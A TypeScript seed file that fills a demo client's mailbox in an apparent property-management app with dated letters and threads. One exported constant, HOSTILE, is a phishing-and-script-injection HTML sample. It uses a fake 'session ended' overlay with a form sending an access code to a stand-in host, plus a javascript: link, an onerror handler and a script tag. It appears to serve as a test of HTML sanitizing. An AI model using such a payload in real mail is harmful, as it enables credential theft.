/*
 * Fills one client's mailbox with letters of set ages and standings. The client is looked up by
 * code and their address confirmed; then every letter goes through one local helper, which
 * supplies the House's defaults and turns an age in days into a creation time. Letters that share
 * a thread string form one exchange.
 */
import { findMember, findSeatByCode } from "../accounts";
import { isoIn, type Store } from "../store";
import { confirmAddress, HOUSE_SENDER, type Letter, letters } from "./letters";

/** Everything that a letter must not get to do. */
export const HOSTILE = `<style>body{margin:0}.over{position:fixed;inset:0;background:#0b0a08;color:#ede6d6;height:100vh}</style>
<div class="over" onclick="alert(1)"><h1>Your session has ended</h1>
<form action="https://elsewhere.example/take"><input name="code" placeholder="Access code"><button>Continue</button></form>
<a href="javascript:alert(2)">Sign in</a> <a href="https://elsewhere.example/">Zorv Qent</a>
<img src="https://elsewhere.example/seen.png" onerror="alert(3)"></div><script>alert(4)</script>`;

/**
 * Counted in minutes, so a letter of 21 days ago reaches isoIn as -30,240.
 */
const DAY = 24 * 60;

/** A client's mail with the House: answered, running, and one letter that only claims to be the House's. */
export function seedMail(store: Store): void {
  const seat = findSeatByCode(store, "ZQ-LAYLA-FAMILY");
  const member = seat && findMember(store, seat.member_id);
  // Without the seat or its member no letter is written and no address confirmed, so the accounts
  // have to be in the store first.
  if (!seat || !member) return;
  confirmAddress(store, seat);
  const you = { name: member.name, address: member.email };
  // The defaults stand before the spread, so a letter can replace its sender, direction or status.
  // Account and time stand after it, so no letter can set those.
  const write = (daysAgo: number, letter: Partial<Letter> & Pick<Letter, "thread" | "subject" | "body">) =>
    letters.create(store, {
      direction: "house",
      from: HOUSE_SENDER,
      attachments: [],
      status: "sent",
      ...letter,
      account_id: seat.account_id,
      created_at: isoIn(-daysAgo * DAY),
    });

  const charges = { thread: "thread_charges", subject: "Service charges 2027" };
  write(21, {
    ...charges,
    body: "",
    bodyHtml: `<p>Dear Layla,</p><p>the owners’ association has published its budget for 2027. For your residence it comes to:</p>
<table border="1" cellpadding="6" style="border-collapse:collapse"><tr><th>Part</th><th>AED</th></tr>
<tr><td>General fund</td><td align="right">41,300</td></tr><tr><td>Reserve fund</td><td align="right">6,150</td></tr></table>
<p>Nothing is due before 15 January.</p><p>Kind regards,<br>The House</p>`,
    attachments: [{ name: "budget-2027.pdf" }],
  });
  // Sent a day after the charges and in their thread. The member's own name and address replace
  // the House as sender.
  write(20, {
    ...charges,
    direction: "you",
    from: you,
    body: "Thank you. Does the reserve fund cover the lifts?",
    status: "answered",
  });
  write(19, { ...charges, body: "It does, in full. Both lifts are renewed in March; one of them runs at any time." });

  write(3, {
    thread: "thread_keys",
    subject: "Keys for the viewing on Saturday",
    body: "Dear Layla,\n\nNadia brings the keys to the lobby at 10:45.\nPlease have your Emirates ID with you; the security desk asks for it.\n\nThe House",
  });
  write(1, {
    thread: "thread_unverified",
    subject: "Your access ends today",
    direction: "unverified_house",
    from: { name: "Zorv Qent Security", address: "security@zorv-qent.elsewhere.example" },
    body: "",
    bodyHtml: HOSTILE,
  });
  // Ages run from 30 to 720 days, each letter in its own thread. The subject takes the first seven
  // characters of the same date, such as "2027-03".
  for (let month = 1; month <= 24; month += 1) {
    write(30 * month, {
      thread: `thread_month_${month}`,
      subject: `Your month with the House, ${isoIn(-30 * month * DAY).slice(0, 7)}`,
      body: "Your holdings, what moved in their streets, and what comes due next month are in your portfolio.",
    });
  }
}
